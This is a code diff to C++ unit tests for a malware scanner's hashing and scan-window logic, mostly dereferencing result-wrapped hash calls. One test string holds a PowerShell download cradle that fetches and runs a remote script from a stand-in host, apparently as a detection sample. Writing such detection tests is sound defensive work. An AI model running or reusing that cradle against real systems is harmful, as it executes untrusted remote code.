@@ -111,8 +111,8 @@ void expect_same(const FileReport& streamed, const FileReport& whole) {
 // for the size the object was opened with.
 ObjectDigests streamed_digests(Scanner& scanner, ByteView data, std::uint64_t size_at_open) {
   ObjectDigests d;
-  d.sha256 = sha256(data);
-  if (scanner.wants_md5(size_at_open)) d.md5 = md5(data);
+  d.sha256 = *sha256(data);
+  if (scanner.wants_md5(size_at_open)) d.md5 = *md5(data);
   d.size = data.size();
   return d;
 }
@@ -120,7 +120,7 @@ ObjectDigests streamed_digests(Scanner& scanner, ByteView data, std::uint64_t si
 TEST(ScanHead, AnswersAsTheWholeObjectScan) {
   const std::string zip_member = text_of(6000, {{5000, MARKER}});
   const testkit::ZipSampleEntry zip_entries[] = {{"inner.txt", as_bytes(zip_member), false}};
-  const Bytes zip = testkit::build_zip(zip_entries);
+  const Bytes zip = *testkit::build_zip(zip_entries);
   const std::string cradle =
       "powershell\nIEX (New-Object Net.WebClient).DownloadString('http://example.test/a.ps1')\n";
   const std::string many = [] {
@@ -150,42 +150,42 @@ TEST(ScanHead, AnswersAsTheWholeObjectScan) {
       {"atom-hit budget reached", many + text_of(8000, {}), none, ""},
       {"sha listed for any size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_hashes.push_back({sha256(d), 0, "Sha.Any"});
+         in.bad_hashes.push_back({*sha256(d), 0, "Sha.Any"});
        },
        "Sha.Any"},
       {"sha listed for its size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_hashes.push_back({sha256(d), d.size(), "Sha.Sized"});
+         in.bad_hashes.push_back({*sha256(d), d.size(), "Sha.Sized"});
        },
        "Sha.Sized"},
       {"sha listed for another size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_hashes.push_back({sha256(d), d.size() + 1, "Sha.Other"});
+         in.bad_hashes.push_back({*sha256(d), d.size() + 1, "Sha.Other"});
        },
        ""},
       {"md5 listed for any size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_md5.push_back({md5(d), 0, "Md5.Any"});
+         in.bad_md5.push_back({*md5(d), 0, "Md5.Any"});
        },
        "Md5.Any"},
       {"md5 listed for its size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_md5.push_back({md5(d), d.size(), "Md5.Sized"});
+         in.bad_md5.push_back({*md5(d), d.size(), "Md5.Sized"});
        },
        "Md5.Sized"},
       {"md5 listed for another size", noise(20000),
        [](compile::CompileInput& in, ByteView d) {
-         in.bad_md5.push_back({md5(d), d.size() - 1, "Md5.Other"});
+         in.bad_md5.push_back({*md5(d), d.size() - 1, "Md5.Other"});
        },
        ""},
       {"known good", text_of(10000, {{10, MARKER}}),
        [](compile::CompileInput& in, ByteView d) {
-         in.good_hashes.push_back({sha256(d), "G"});
+         in.good_hashes.push_back({*sha256(d), "G"});
        },
        ""},
       {"known good, paranoid", text_of(10000, {{10, MARKER}}),
        [](compile::CompileInput& in, ByteView d) {
-         in.good_hashes.push_back({sha256(d), "G"});
+         in.good_hashes.push_back({*sha256(d), "G"});
        },
        "Stream.Marker", true, false},
       {"zip with archives off", std::string(as_text(zip)), none, "", false},
@@ -235,7 +235,7 @@ TEST(ScanHead, AnswersAsTheWholeObjectScan) {
 // the MD5 is wanted only for a size an MD5 entry can match.
 TEST(ScanHead, WholeObjectAndMd5AreAskedForOnlyWhereTheyCount) {
   compile::CompileInput in;
-  in.bad_md5.push_back({md5(as_bytes("x")), 5000, "Md5.Sized"});
+  in.bad_md5.push_back({*md5(as_bytes("x")), 5000, "Md5.Sized"});
   auto sized = build(std::move(in));
   Scanner scanner(*sized->db);
   for (const std::uint32_t t :
@@ -256,7 +256,7 @@ TEST(ScanHead, WholeObjectAndMd5AreAskedForOnlyWhereTheyCount) {
   EXPECT_TRUE(scanner.wants_md5(5000));
 
   compile::CompileInput unsized_in;
-  unsized_in.bad_md5.push_back({md5(as_bytes("x")), 0, "Md5.Any"});
+  unsized_in.bad_md5.push_back({*md5(as_bytes("x")), 0, "Md5.Any"});
   auto unsized = build(std::move(unsized_in));
   Scanner any(*unsized->db);
   EXPECT_TRUE(any.wants_md5(1));
@@ -274,18 +274,18 @@ TEST(ScanHead, Md5NotComputedForTheHashedSizeIsNotedNotGuessed) {
   const std::string data = noise(10000);
   const ByteView bytes = as_bytes(data);
   compile::CompileInput in;
-  in.bad_md5.push_back({md5(bytes), bytes.size(), "Md5.Sized"});
+  in.bad_md5.push_back({*md5(bytes), bytes.size(), "Md5.Sized"});
   auto t = build(std::move(in));
   Scanner scanner(*t->db);
   scanner.scan_window = WINDOW;
   const std::string window_note = "content scan limited to the first 4096 of 10000 bytes";
 
-  const ObjectDigests with_md5{sha256(bytes), md5(bytes), bytes.size()};
+  const ObjectDigests with_md5{*sha256(bytes), *md5(bytes), bytes.size()};
   FileReport r = scanner.scan_head(bytes.first(WINDOW), with_md5, "f", Attestation::Unattested);
   EXPECT_EQ(r.detection.name, "Md5.Sized");
   EXPECT_TRUE(r.notes.empty());
 
-  const ObjectDigests without_md5{sha256(bytes), std::nullopt, bytes.size()};
+  const ObjectDigests without_md5{*sha256(bytes), std::nullopt, bytes.size()};
   r = scanner.scan_head(bytes.first(WINDOW), without_md5, "f", Attestation::Unattested);
   EXPECT_EQ(r.detection.verdict, Verdict::Clean);
   EXPECT_EQ(r.notes, (std::vector<std::string>{std::string(NOTE_MD5_NOT_CHECKED), window_note}));
@@ -312,7 +312,7 @@ TEST(ScanHead, Md5NotComputedForTheHashedSizeIsNotedNotGuessed) {
 
   // A size no MD5 entry can match needs no MD5 and gets no note.
   const std::string other = noise(12000);
-  const ObjectDigests other_digests{sha256(as_bytes(other)), std::nullopt, other.size()};
+  const ObjectDigests other_digests{*sha256(as_bytes(other)), std::nullopt, other.size()};
   ASSERT_FALSE(scanner.wants_md5(other.size()));
   scanner.scan_window = WINDOW;
   scanner.max_size = DEFAULT_MAX_SIZE;
@@ -338,14 +338,14 @@ TEST(ScanFile, FileThatChangesWhileItIsReadIsExaminedAsFarAsRead) {
   const std::string pad(size, 'z');
   const testkit::ZipSampleEntry entries[] = {{"pad.txt", as_bytes(pad), false},
                                              {"marker.txt", as_bytes(MARKER), false}};
-  const Bytes zip_bytes = testkit::build_zip(entries);
+  const Bytes zip_bytes = *testkit::build_zip(entries);
   const std::string zip(as_text(zip_bytes));
   const std::string zip_grown = zip + std::string(3 * files::READ_PROBE_BYTES, 'g');
 
   // The MD5 list names the grown text as far as a read takes it, at that size only.
   const std::size_t read_len = size + files::READ_PROBE_BYTES;
   compile::CompileInput in = with_rules();
-  in.bad_md5.push_back({md5(as_bytes(grown_text).first(read_len)), read_len, "Grown.Md5"});
+  in.bad_md5.push_back({*md5(as_bytes(grown_text).first(read_len)), read_len, "Grown.Md5"});
   Result<compile::CompileOutput> image = compile::compile(std::move(in));
   ASSERT_TRUE(image) << image.error().to_string();
   Result<db::Database> database = db::Database::parse(image->bytes);
@@ -425,7 +425,7 @@ TEST(ScanFile, FileThatChangesWhileItIsReadIsExaminedAsFarAsRead) {
     const ByteView read = as_bytes(later).first(c.expect_size);
     EXPECT_EQ(file->bytes_read(), c.expect_size + (c.expect_size < later.size() ? 1 : 0));
     EXPECT_EQ(report->size, c.expect_size);
-    EXPECT_EQ(report->sha256, sha256(read));
+    EXPECT_EQ(report->sha256, *sha256(read));
     EXPECT_EQ(report->notes, c.expect_notes);
     if (c.expect_name.empty()) {
       // The zip: its marker member lies past the window, so only a whole read finds it.
@@ -443,7 +443,7 @@ TEST(ScanFile, FileThatChangesWhileItIsReadIsExaminedAsFarAsRead) {
 TEST(ScanFile, FilePastTheHashBoundIsNotHashed) {
   const std::string text = text_of(20000, {{100, MARKER}});
   compile::CompileInput in = with_rules();
-  in.bad_hashes.push_back({sha256(as_bytes(text)), text.size(), "Listed.Sha"});
+  in.bad_hashes.push_back({*sha256(as_bytes(text)), text.size(), "Listed.Sha"});
   Result<compile::CompileOutput> image = compile::compile(std::move(in));
   ASSERT_TRUE(image) << image.error().to_string();
   Result<db::Database> database = db::Database::parse(image->bytes);
